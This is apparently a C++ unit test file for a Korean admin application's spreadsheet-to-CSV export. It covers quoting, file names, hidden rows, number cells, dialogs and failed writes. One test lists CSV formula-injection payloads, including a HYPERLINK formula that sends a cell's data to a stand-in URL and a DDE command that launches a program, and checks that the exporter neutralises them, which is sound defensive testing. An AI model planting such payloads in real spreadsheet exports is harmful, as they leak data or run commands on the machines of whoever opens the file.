// A grid saved as CSV, read back by Python's csv module.
#include "spread/modSpread60.h"
#include "spread/modSpreadCsv.h"
#include "forms/FileDialogs.h"
#include "spread/SpreadGrid.h"
#include "util/AppTitle.h"
#include "forms/FrmFloatMsg.h"

#include "QtPrinters.h"
#include "RecordingDialogs.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLabel>
#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <csignal>
#include <sys/resource.h>

using namespace modSpreadCsv;
using Dialogs::Answer;

namespace {

// Rows of a CSV file as Python's csv module reads it (the byte order mark taken off).
QList<QStringList> readBack(const QString& path)
{
    // Lets Python's csv module judge the file: strict mode fails on badly quoted fields, and
    // utf-8-sig drops the byte order mark before parsing. The rows come back as JSON on standard
    // output.
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                                 "    json.dump(list(csv.reader(f, strict=True)), sys.stdout)\n"),
                  path});
    // Waits at most 30 seconds; a nonzero exit shows Python's error output in the failure.
    EXPECT_TRUE(python.waitForFinished(30000));
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    QList<QStringList> rows;
    for (const QJsonValue& row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        QStringList cells;
        for (const QJsonValue& cell : row.toArray())
            cells << cell.toString();
        rows << cells;
    }
    return rows;
}

// Gives "<missing>" when the file cannot be opened, which is what tests compare against for a file
// that must not exist.
QByteArray contents(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
}

class SpreadCsvTest : public ::testing::Test
{
  protected:
    void SetUp() override
    {
        AppTitle = QStringLiteral("C/S 관리자");
        ASSERT_TRUE(dir.isValid());
        // Takes the place of the save dialog: it records caption, suggested path and filter joined
        // by " | ", and returns answer; an empty answer stands for a cancelled dialog.
        FileDialogs::setSaveNameSource(
            [this](const QString& caption, const QString& suggested, const QString& filter) {
                asked << caption + " | " + suggested + " | " + filter;
                return answer;
            });
    }
    void TearDown() override
    {
        // Unloads the floating "saved" message so that FrmFloatMsg::loaded() starts out null in
        // the next test.
        FileDialogs::setSaveNameSource({});
        if (FrmFloatMsg* msg = FrmFloatMsg::loaded())
            msg->unload();
    }

    // The first list is written to row 0, the column headers, and the rest to rows 1 and up, so
    // MaxRows is one less than the list's size.
    void fill(const QList<QStringList>& rows)
    {
        grid.SetMaxCols(int(rows[0].size()));
        grid.SetMaxRows(int(rows.size()) - 1);
        for (int r = 0; r < rows.size(); ++r)
            for (int c = 0; c < rows[r].size(); ++c)
                grid.SetText(c + 1, r, rows[r][c]);
    }
    QString path(const QString& name) const { return dir.filePath(name); }

    SpreadGrid grid;
    RecordingDialogs dialogs;
    QTemporaryDir dir;
    QString answer;
    QStringList asked;
};

TEST_F(SpreadCsvTest, FieldsAreQuotedOnlyWhereTheyMustBe)
{
    struct Case
    {
        QString text;
        QString field;
    } cases[] = {
        {"", ""},
        {"kim01", "kim01"},
        {"김치 상사", "김치 상사"},
        {" blanks ", " blanks "},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"\"", "\"\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"cr\r\nlf", "\"cr\r\nlf\""},
        {"o'brien", "o'brien"},
        {"back\\slash", "back\\slash"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CsvField(c.text), c.field) << c.text.toStdString();
}

TEST_F(SpreadCsvTest, SuggestedPathIsAFileInAFolderThatExists)
{
    const QFileInfo suggested(SuggestedPath("차단이력_back\\slash/o'brien:*?\"<>|.csv"));
    EXPECT_EQ(suggested.fileName(), "차단이력_back_slash_o'brien_______.csv");
    EXPECT_TRUE(suggested.dir().exists()) << suggested.absolutePath().toStdString();
}

TEST_F(SpreadCsvTest, VisibleColumnsAndRowsInTheGridsOrderReadBackIntact)
{
    fill({
        {"유저ID", "유저명", "숨김", "메모, 설명", "금액"},
        {"kim01", "김철수", "x", "정상 \"우수\" 고객", "55000"},
        {"o'brien", "O'Brien Ltd", "x", "line one\nline two", ""},
        {"back\\slash", "", "x", "a,b,c", "-3"},
        {"hidden", "숨긴 행", "x", "", "1"},
        {"choi04", "최민수", "x", "윈도 줄바꿈\r\n다음 줄", "22000"},
    });
    // Makes the amount column a number column in every row.
    modSpread60::SetNumberCellType(grid, 5, 0, false, -1, true, false);
    grid.SetCol(3);
    grid.SetColHidden(true);
    grid.SetRow(4);
    grid.SetRowHidden(true);
    // Descending by column 1 gives o'brien, kim01, hidden, choi04, back\slash; the save drops the
    // hidden row and hidden column 3.
    grid.sortRows(1, Qt::DescendingOrder); // the hidden row moves with its data
    // Col and Row are set here so that the checks at the end can show the save left them
    // unchanged.
    grid.SetCol(2);
    grid.SetRow(2);

    answer = path("계정목록.csv");
    ASSERT_TRUE(SaveSpreadAsCsv(grid, "/suggested/계정목록.csv"));
    EXPECT_EQ(asked, QStringList({"CSV로 저장 | /suggested/계정목록.csv | CSV 파일 (*.csv)"}));
    EXPECT_EQ(dialogs.count(), 0);
    ASSERT_TRUE(FrmFloatMsg::loaded());
    EXPECT_EQ(FrmFloatMsg::loaded()->lblMsg->text(), "저장 하였습니다.");

    const QByteArray bytes = contents(answer);
    // The file starts with the UTF-8 byte order mark, then the first header; the hidden column's
    // header is absent.
    EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF"
                                 "\xEC\x9C\xA0\xEC\xA0\x80ID,"))
        << bytes.left(20).toHex().toStdString();
    EXPECT_TRUE(bytes.endsWith("\r\n"));
    EXPECT_EQ(readBack(answer), (QList<QStringList>{
                                    {"유저ID", "유저명", "메모, 설명", "금액"},
                                    {"o'brien", "O'Brien Ltd", "line one\nline two", ""},
                                    {"kim01", "김철수", "정상 \"우수\" 고객", "55000"},
                                    {"choi04", "최민수", "윈도 줄바꿈\r\n다음 줄", "22000"},
                                    {"back\\slash", "", "a,b,c", "-3"},
                                }));
    // Saving moved nothing the grid's next property setting would act on.
    EXPECT_EQ(grid.Col(), 2);
    EXPECT_EQ(grid.Row(), 2);
}

TEST_F(SpreadCsvTest, NumberCellsAreSavedAsTheirValues)
{
    // "1234567" is saved without thousands separators, and a number cell holding text is saved
    // empty.
    fill({{"appid", "요금"}, {"1", "1234567"}, {"2", "not a number"}});
    modSpread60::SetNumberCellType(grid, 2, 0, false, -1, true, false);
    answer = path("numbers.csv");
    ASSERT_TRUE(SaveSpreadAsCsv(grid, QString()));
    EXPECT_EQ(readBack(answer), (QList<QStringList>{{"appid", "요금"}, {"1", "1234567"}, {"2", ""}}));
}

TEST_F(SpreadCsvTest, CancelledOrNotReplacedWritesNothing)
{
    fill({{"a"}, {"1"}});
    // An empty answer is a cancelled save: false, and no box.
    answer.clear();
    EXPECT_FALSE(SaveSpreadAsCsv(grid, QString()));
    EXPECT_EQ(dialogs.count(), 0);

    answer = path("old.csv");
    {
        QFile f(answer);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("old contents");
    }
    // Answering No to the replace question leaves the old file as it was.
    dialogs.expect(Answer::No);
    EXPECT_FALSE(SaveSpreadAsCsv(grid, QString()));
    ASSERT_EQ(dialogs.count(), 1);
    EXPECT_EQ(dialogs.last().text, "[old.csv] 파일이 이미 있습니다.\r\n바꾸시겠습니까?");
    EXPECT_EQ(dialogs.last().buttons, Dialogs::Buttons::YesNo);
    EXPECT_EQ(dialogs.last().defaultButton, Answer::No);
    EXPECT_EQ(contents(answer), "old contents");

    dialogs.expect(Answer::Yes);
    EXPECT_TRUE(SaveSpreadAsCsv(grid, QString()));
    // The whole file: byte order mark, then each row ending in CRLF.
    EXPECT_EQ(contents(answer), "\xEF\xBB\xBF"
                                "a\r\n1\r\n");
}

TEST_F(SpreadCsvTest, FolderThatDoesNotExistIsReportedAndNothingWritten)
{
    fill({{"a"}, {"1"}});
    // The chosen folder does not exist, so opening the file fails.
    answer = path("no such folder/list.csv");
    dialogs.expect();
    EXPECT_FALSE(SaveSpreadAsCsv(grid, QString()));
    ASSERT_EQ(dialogs.count(), 1);
    EXPECT_TRUE(dialogs.last().text.startsWith("Error 75 (Path/File access error: " + answer + ": "))
        << dialogs.last().text.toStdString();
    // The box text holds the path and the system's message between this prefix and suffix.
    EXPECT_TRUE(dialogs.last().text.endsWith(") in procedure SaveSpreadAsCsv of Module modSpreadCsv"));
    EXPECT_EQ(dialogs.last().caption, "C/S 관리자");
    EXPECT_FALSE(QFile::exists(answer));
}

// Text that a spreadsheet would run as a formula is written so that it shows as text; number
// cells stay numbers, and a number cell never carries anything but a number.
TEST_F(SpreadCsvTest, TextThatLooksLikeAFormulaIsSavedAsText)
{
    struct Case
    {
        const char* name;
        bool numberCell;
        QString text;
        QString field;
    } cases[] = {
        {"hyperlink", false, R"x(=HYPERLINK("http://x/?"&D2,"y"))x",
         R"x("'=HYPERLINK(""http://x/?""&D2,""y"")")x"},
        {"command", false, "=cmd|'/c calc'!A1", "'=cmd|'/c calc'!A1"},
        {"plus", false, "+1+1", "'+1+1"},
        {"minus", false, "-2+3", "'-2+3"},
        {"at", false, "@SUM(A1)", "'@SUM(A1)"},
        {"tab first", false, "\tcalc", "'\tcalc"},
        {"CR first", false, "\rcalc", "\"'\rcalc\""},
        {"comma after an equals sign", false, "=a,b", "\"'=a,b\""},
        {"negative number as text", false, "-5", "'-5"},
        {"equals sign inside", false, "a=b", "a=b"},
        {"plain text", false, "김철수", "김철수"},
        {"empty text", false, "", ""},
        {"negative number", true, "-5", "-5"},
        {"number with decimals", true, "1234.5", "1234.5"},
        {"formula in a number cell", true, "=1+1", ""},
        {"empty number", true, "", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        SpreadGrid cell;
        cell.SetMaxCols(1);
        cell.SetMaxRows(1);
        cell.SetText(1, 0, "h");
        cell.SetText(1, 1, c.text);
        if (c.numberCell)
            modSpread60::SetNumberCellType(cell, 1, 2, false, -1, true, false);
        // SpreadToCsv itself writes no byte order mark; rows still end in CRLF.
        EXPECT_EQ(SpreadToCsv(cell).toStdString(), ("h\r\n" + c.field + "\r\n").toStdString());
    }
}

// The file system refuses the rest of the file part-way, on a small export (held back in a
// buffer until the end) and a large one: the chosen name keeps what it held or stays free,
// nothing half-written is left beside it, and the error box says so instead of "saved".
TEST_F(SpreadCsvTest, WriteThatFailsPartWayLeavesNoHalfFile)
{
    // 3 and 400 rows each run both with a file to replace and with a new name.
    for (const int rowCount : {3, 400}) {
        for (const bool existed : {true, false}) {
            SCOPED_TRACE(std::to_string(rowCount) +
                         (existed ? " rows replacing a file" : " rows, a new file"));
            QTemporaryDir folder;
            QList<QStringList> rows{{"유저ID", "메모"}};
            for (int r = 1; r <= rowCount; ++r)
                rows << QStringList{QStringLiteral("user%1").arg(r),
                                    QStringLiteral("한글 메모 %1, 쉼표와 \"따옴표\"").arg(r)};
            fill(rows);
            answer = folder.filePath("list.csv");
            if (existed) {
                QFile f(answer);
                ASSERT_TRUE(f.open(QIODevice::WriteOnly));
                f.write("previous list");
            }
            dialogs.clear();
            // With an existing file, the replace question comes first and is answered Yes; the
            // error box follows.
            if (existed)
                dialogs.expect(Answer::Yes); // replace the previous list
            dialogs.expect();

            // A 16-byte file size limit makes writes past it fail. SIGXFSZ, whose default action
            // ends the process, is ignored meanwhile, and both are restored right after the save,
            // before anything else is written.
            rlimit old{};
            ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &old), 0);
            const auto oldHandler = std::signal(SIGXFSZ, SIG_IGN);
            rlimit small = old;
            small.rlim_cur = 16;
            ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
            const bool saved = SaveSpreadAsCsv(grid, QString());
            setrlimit(RLIMIT_FSIZE, &old);
            std::signal(SIGXFSZ, oldHandler);

            EXPECT_FALSE(saved);
            EXPECT_FALSE(FrmFloatMsg::loaded()); // nothing passes for saved
            // With an existing file two boxes were raised, the replace question and the error.
            ASSERT_EQ(dialogs.count(), existed ? 2 : 1);
            EXPECT_TRUE(dialogs.last().text.startsWith("Error 75 (Path/File access error: " + answer + ": "))
                << dialogs.last().text.toStdString();
            EXPECT_EQ(contents(answer), existed ? QByteArray("previous list") : QByteArray("<missing>"));
            // Hidden files count too, so no temporary file may be left in the folder beside the
            // chosen name.
            EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden),
                      existed ? QStringList({"list.csv"}) : QStringList());
        }
    }
}

} // namespace
